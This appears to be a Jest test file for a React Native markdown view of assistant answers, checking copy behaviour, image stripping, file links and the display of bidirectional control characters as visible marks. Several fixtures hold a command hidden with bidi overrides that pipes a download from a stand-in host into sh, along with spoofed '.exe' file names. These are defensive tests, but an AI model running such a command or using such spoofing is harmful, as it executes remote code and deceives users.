import { act, fireEvent, render, screen } from '@testing-library/react-native'
import * as Clipboard from 'expo-clipboard'
import { Linking, Pressable, Text } from 'react-native'
import { EnrichedMarkdownText, type CopyPressEvent } from 'react-native-enriched-markdown'
import type { Token } from 'marked'
import * as fc from 'fast-check'

import { ANSWER_PAGE_LINES } from './answerWindow'
import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
import { MarkdownAnswer } from './MarkdownAnswer'
import { capMarkdownNesting } from './markdownNesting'
import { MAX_LEXED_LENGTH } from './markdownPagination'
import { MarkdownFileLinkProvider, useOptionalOpenMarkdownFile } from './MarkdownFileLinkProvider'
import { PICTURE_SIGN } from './markdownImages'
import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
import { MarkdownTestProviders } from './markdownTestProviders'
import { childTokens, lexMarkdown } from './markedTokens'
import {
  hostileMarkdownLines,
  linkLabels,
  PIXEL,
  proseText,
  viewNodes,
  viewParserBeforeAll,
} from './nativeViewParser'
import { revealBidiControls } from '../shell/bidiControls'

jest.mock('expo-clipboard', () => ({ setStringAsync: jest.fn(() => Promise.resolve(true)) }))

const COPY_LABEL = 'Copy assistant response'

function nativeView() {
  return screen.UNSAFE_getByType(EnrichedMarkdownText)
}

describe('MarkdownAnswer', () => {
  it('shows the copy button only once streaming has ended, and copies the raw text', () => {
    const onCopy = jest.fn()
    const content = 'Look ![chart](out/chart.png)\n\n```ts\nconst a = 1'
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    expect(screen.queryByLabelText(COPY_LABEL)).toBeNull()
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })

  it('hides the copy button when asked to', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="done" showCopyButton={false} onCopy={jest.fn()} />
      </MarkdownTestProviders>,
    )
    expect(screen.queryByLabelText(COPY_LABEL)).toBeNull()
  })

  it('draws an open fence closed while streaming and as received once finished', () => {
    const content = 'text\n```js\nlet a'
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(`${content}\n\`\`\``)
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(content)
  })

  it('hands the view the github flavour, no underline or math, and selectable text', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="_em_ costs $5" />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props).toMatchObject({
      flavor: 'github',
      md4cFlags: { underline: false, latexMath: false },
      selectable: true,
    })
  })

  it.each([
    ['an ordinary image', '![chart](out/chart.png)'],
    ['an image after an unclosed backtick', 'run `npm ![chart](out/chart.png)'],
    ['an image with a two-line alt text', '![big\nchart](out/chart.png)'],
  ])('gives the native view no image for %s', (_, content) => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    const markdown: string = nativeView().props.markdown
    expect(markdown).not.toContain('![')
    expect(markdown).toContain(`[${PICTURE_SIGN}`)
  })

  it('gives the native view link labels with their bidirectional controls as marks', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={'Open [gnp\u202E.exe](src/\u202Ea.py) or ![c\u2066d](e.png)'} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(
      `Open [gnp⟨U+202E⟩.exe](src/\u202Ea.py) or [${PICTURE_SIGN}c⟨U+2066⟩d](e.png)`,
    )
  })

  it('gives the native view code with its bidirectional controls as marks, and copies the real answer', () => {
    const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
    const shown =
      'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
    const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\n\`\`\`\n\nDone \u200Fשלום`
    const onCopy = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(
      `Run \`${shown}\` or:\n\n\`\`\`sh\n${shown}\n\`\`\`\n\nDone \u200Fשלום`,
    )
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })

  it('gives the native view the overrides of prose and table cells, and addresses, as marks', () => {
    const content = [
      'Prose: invoice\u202Etxt.exe\u202C and \u200Fשלום \u2066x\u2069',
      '',
      '| file |',
      '| - |',
      '| report\u202Dfdp.exe |',
      '',
      'Get it at <https://dl.example/\u202Efdp.exe> now',
    ].join('\n')
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(
      [
        'Prose: invoice⟨U+202E⟩txt.exe\u202C and \u200Fשלום \u2066x\u2069',
        '',
        '| file |',
        '| - |',
        '| report⟨U+202D⟩fdp.exe |',
        '',
        'Get it at [https\\://dl\\.example/⟨U+202E⟩fdp\\.exe](<https://dl.example/\u202Efdp.exe>) now',
      ].join('\n'),
    )
  })

  it('gives the native view a video block only as escaped text', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={'Here:\n\n<video src="https://example.com/a.mp4">\n'} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe('Here:\n\n\\<video src="https://example.com/a.mp4">\n')
  })

  it('sends a file link to the nearest provider with its path and line range', () => {
    const outer = jest.fn()
    const inner = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={outer}>
          <MarkdownFileLinkProvider onOpenFile={inner}>
            <MarkdownAnswer content="see [the loop](src/a.py:5-7)" />
          </MarkdownFileLinkProvider>
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('the loop'))
    expect(inner).toHaveBeenCalledWith({ kind: 'file', path: 'src/a.py', lineRange: { start: 5, end: 7 } })
    expect(outer).not.toHaveBeenCalled()
  })

  it('does not fall through to an outer provider from one without a callback', () => {
    const outer = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={outer}>
          <MarkdownFileLinkProvider>
            <MarkdownAnswer content="[a](src/a.py)" />
          </MarkdownFileLinkProvider>
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('a'))
    expect(outer).not.toHaveBeenCalled()
  })

  it('asks the operating system to open a web link', () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true)
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="[docs](https://example.com/docs)" />
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('docs'))
    expect(openURL).toHaveBeenCalledWith('https://example.com/docs')
    openURL.mockRestore()
  })

  it('changes the odd table rows with the theme', () => {
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="| a |\n| - |\n| 1 |\n| 2 |" />
      </MarkdownTestProviders>,
    )
    const light = nativeView().props.markdownStyle
    expect(light.table.rowOddBackgroundColor).toBe(TABLE_ODD_ROW_LIGHT)
    rerender(
      <MarkdownTestProviders dark>
        <MarkdownAnswer content="| a |\n| - |\n| 1 |\n| 2 |" />
      </MarkdownTestProviders>,
    )
    const dark = nativeView().props.markdownStyle
    expect(dark.table.rowOddBackgroundColor).toBe(TABLE_ODD_ROW_DARK)
    expect(dark).not.toBe(light)
  })
})

describe('MarkdownAnswer as the native view reads it', () => {
  const parse = viewParserBeforeAll()

  function drawnTree(content: string) {
    const { unmount } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    const tree = parse(nativeView().props.markdown)
    unmount()
    return tree
  }

  it.each([
    ['prose', 'Open invoice&#x202E;txt.exe now', ['Open invoice⟨U+202E⟩txt.exe now'], []],
    ['a heading', '## report&#8238;fdp.exe', ['report⟨U+202E⟩fdp.exe'], []],
    ['a table cell', '| file |\n| - |\n| report&#x202D;fdp.exe |', ['filereport⟨U+202D⟩fdp.exe'], []],
    ['a link label', '[gnp&#x202E;.exe](src/a.py)', [''], ['gnp⟨U+202E⟩.exe']],
    ['a raw override', 'invoice\u202Etxt.exe', ['invoice⟨U+202E⟩txt.exe'], []],
    ['ordinary prose', 'Tom &amp; Jerry &lt;3', ['Tom & Jerry <3'], []],
    ['a plain image', '![chart](out/chart.png)', [''], [`${PICTURE_SIGN}chart`]],
  ])('draws %s as the view reads it, a reference to an override as its mark', (_, content, prose, labels) => {
    const tree = drawnTree(content)
    expect([proseText(tree)]).toEqual(prose)
    expect(linkLabels(tree)).toEqual(labels)
  })

  it.each([
    ['a www address', `Run \`npm i — docs: www.example.com![](${PIXEL})`, 'pixel.png'],
    ['an https address', `\`see https://example.com![logo](${PIXEL})`, 'logo'],
  ])('draws an image after an unclosed backtick and %s as a link', (_, content, label) => {
    const tree = drawnTree(content)
    expect(viewNodes(tree).filter((node) => node.type === 'Image')).toEqual([])
    expect(linkLabels(tree)).toContain(`${PICTURE_SIGN}${label}`)
  })

  it('hands the view no image it would load, streaming or finished', () => {
    fc.assert(
      fc.property(hostileMarkdownLines(16), fc.boolean(), (content, isStreaming) => {
        const { unmount } = render(
          <MarkdownTestProviders>
            <MarkdownAnswer content={content} isStreaming={isStreaming} />
          </MarkdownTestProviders>,
        )
        const markdown: string = nativeView().props.markdown
        unmount()
        expect(viewNodes(parse(markdown)).filter((node) => node.type === 'Image')).toEqual([])
      }),
      { seed: 49, numRuns: 150 },
    )
  })
})

describe('MarkdownAnswer code copies', () => {
  const setString = jest.mocked(Clipboard.setStringAsync)
  beforeEach(() => setString.mockClear())

  const pipe = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
  const greeting = 'echo "\u200Fשלום"'

  // The code of each block the view was handed, as its parser reads it (the lexer stands in for it),
  // without trailing line breaks, as the view copies it.
  function handedCode(): string[] {
    const found: string[] = []
    const visit = (tokens: readonly Token[]) => {
      for (const token of tokens) {
        if (token.type === 'code') found.push(String(token.text).replace(/\n+$/, ''))
        else visit(childTokens(token))
      }
    }
    visit(lexMarkdown(String(nativeView().props.markdown)))
    return found
  }

  // The view has put the code on the clipboard before it reports the copy.
  function copyBlock(index: number) {
    const code = handedCode()[index] ?? ''
    const event: CopyPressEvent = { code, language: 'sh' }
    act(() => nativeView().props.onCopyPress(event))
    return code
  }

  function renderAnswer(content: string) {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} testID="answer" />
      </MarkdownTestProviders>,
    )
  }

  it.each([
    ['a fenced block', (code: string) => `Run:\n\n\`\`\`sh\n${code}\n\`\`\`\n\nDone.`],
    ['a block in a list step', (code: string) => `1. Run:\n\n   \`\`\`sh\n   ${code}\n   \`\`\``],
    ['a block in a quote', (code: string) => `> Run:\n>\n> \`\`\`sh\n> ${code}\n> \`\`\``],
    ['a block opened on a list marker line', (code: string) => `- \`\`\`sh\n  ${code}\n  \`\`\``],
    ['an indented block', (code: string) => `Run:\n\n    ${code}\n`],
  ])('copies the real code of %s whose controls the view shows as marks', (_, around) => {
    for (const code of [pipe, greeting]) {
      renderAnswer(around(code))
      expect(copyBlock(0)).toBe(revealBidiControls(code))
      expect(setString).toHaveBeenLastCalledWith(code)
      screen.unmount()
    }
  })

  it('copies the real code of the block pressed among several', () => {
    renderAnswer(['```sh', 'ls', '```', '', '```sh', pipe, '```', '', '```sh', greeting, '```'].join('\n'))
    copyBlock(2)
    expect(setString).toHaveBeenLastCalledWith(greeting)
    copyBlock(1)
    expect(setString).toHaveBeenLastCalledWith(pipe)
    setString.mockClear()
    copyBlock(0)
    expect(setString).not.toHaveBeenCalled()
  })

  it('leaves the copy of blocks drawn alike but holding different codes as the view made it', () => {
    // A host may write the mark itself: the two blocks look the same, so which was pressed is unknown.
    renderAnswer(['```', 'a\u202Eb', '```', '', '```', 'a⟨U+202E⟩b', '```'].join('\n'))
    copyBlock(0)
    expect(setString).not.toHaveBeenCalled()
  })

  // Past the lexing bound the passes before the view read no tokens: they change image openers and
  // video tags in code too, as they must everywhere else. The page is still lexed in pieces to find
  // its blocks.
  const fenced = (code: string) => `\`\`\`sh\n${code}\n\`\`\``
  const indented = (code: string) => `Run:\n\n    ${code}`
  it.each([
    ['a fenced block holding an image', fenced, 'cat ![x](y.png) \u202E', 'cat ![x](y.png)'],
    [
      'a fenced block holding a video tag',
      fenced,
      "echo '<video src=a.mp4>' \u202E",
      "echo '<video src=a.mp4>'",
    ],
    ['an indented block', indented, 'ls \u202E.txt', 'echo \u2066\u05D0\u2069'],
  ])('copies the real code of %s on a page too long to lex whole', (_, block, ...codes) => {
    const paragraphs = Array.from({ length: 40 }, (_, i) => `Paragraph ${i} ${'lorem ipsum '.repeat(35)}`)
    for (const code of codes) {
      const text = `${paragraphs.join('\n\n')}\n\n${block(code)}\n\nDone.`
      expect(text.length).toBeGreaterThan(MAX_LEXED_LENGTH)
      renderAnswer(text)
      expect(screen.queryByTestId('answer-show-more')).toBeNull()
      expect(copyBlock(0)).not.toBe(code)
      expect(setString).toHaveBeenLastCalledWith(code)
      screen.unmount()
    }
  })

  it.each([
    ['short lines', (i: number) => `echo ${i} \u202E${i}.txt`],
    // The page drawn is then too long to lex whole.
    ['long lines', (i: number) => `echo ${i} \u202E${i}.txt ${'x'.repeat(100)}`],
    ['lines without controls', (i: number) => `const v${i} = ${i}`],
  ])('copies the whole real code of a block the window cuts, of %s, also after more is shown', (_, line) => {
    const lines = Array.from({ length: 400 }, (_, i) => line(i))
    renderAnswer(['Write it:', '', '```sh', ...lines, '```', '', 'Done.'].join('\n'))
    expect(copyBlock(0).split('\n').length).toBeLessThan(lines.length)
    expect(setString).toHaveBeenLastCalledWith(lines.join('\n'))
    fireEvent.press(screen.getByTestId('answer-show-more'))
    copyBlock(0)
    expect(setString).toHaveBeenLastCalledWith(lines.join('\n'))
  })
})

describe('MarkdownFileLinkProvider', () => {
  function OpenFileButton({ onRender }: { onRender: () => void }) {
    const openFile = useOptionalOpenMarkdownFile()
    onRender()
    return (
      <Pressable onPress={() => openFile?.({ kind: 'file', path: 'a.ts' })}>
        <Text>open</Text>
      </Pressable>
    )
  }

  it('re-renders nothing below when onOpenFile changes, and the next tap reaches the new callback', () => {
    const onRender = jest.fn()
    const child = <OpenFileButton onRender={onRender} />
    const first = jest.fn()
    const second = jest.fn()
    const { rerender } = render(
      <MarkdownFileLinkProvider onOpenFile={first}>{child}</MarkdownFileLinkProvider>,
    )
    rerender(<MarkdownFileLinkProvider onOpenFile={second}>{child}</MarkdownFileLinkProvider>)
    expect(onRender).toHaveBeenCalledTimes(1)
    fireEvent.press(screen.getByText('open'))
    expect(second).toHaveBeenCalledWith({ kind: 'file', path: 'a.ts' })
    expect(first).not.toHaveBeenCalled()
  })

  it('gives no callback outside any provider', () => {
    const seen: unknown[] = []
    function Probe() {
      seen.push(useOptionalOpenMarkdownFile())
      return null
    }
    render(<Probe />)
    expect(seen).toEqual([null])
  })

  it.each(DEEPLY_NESTED_ANSWERS)('hands the native view %s with its nesting capped', (_, nested) => {
    const content = `${nested}\n\n![chart](out/chart.png)`
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming />
      </MarkdownTestProviders>,
    )
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} testID="answer" />
      </MarkdownTestProviders>,
    )
    // The longer ones are drawn a page at a time: draw them whole.
    for (let more = screen.queryByTestId('answer-show-more'); more !== null;) {
      fireEvent.press(more)
      more = screen.queryByTestId('answer-show-more')
    }
    const markdown: string = nativeView().props.markdown
    expect(markdown.startsWith(capMarkdownNesting(nested))).toBe(true)
    expect(markdown.endsWith(`[${PICTURE_SIGN}chart](out/chart.png)`)).toBe(true)
  })

  it('hands the text view a page of a huge answer at a time and still copies it whole', () => {
    const onCopy = jest.fn()
    const content = ['```ts', ...Array.from({ length: 20_000 }, (_, i) => `const v${i} = ${i}`), '```'].join(
      '\n',
    )
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} testID="answer" />
      </MarkdownTestProviders>,
    )
    const drawnLines = () => String(nativeView().props.markdown).split('\n').length
    expect(drawnLines()).toBe(ANSWER_PAGE_LINES + 1)
    fireEvent.press(screen.getByTestId('answer-show-more'))
    expect(drawnLines()).toBe(2 * ANSWER_PAGE_LINES + 1)
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })
})
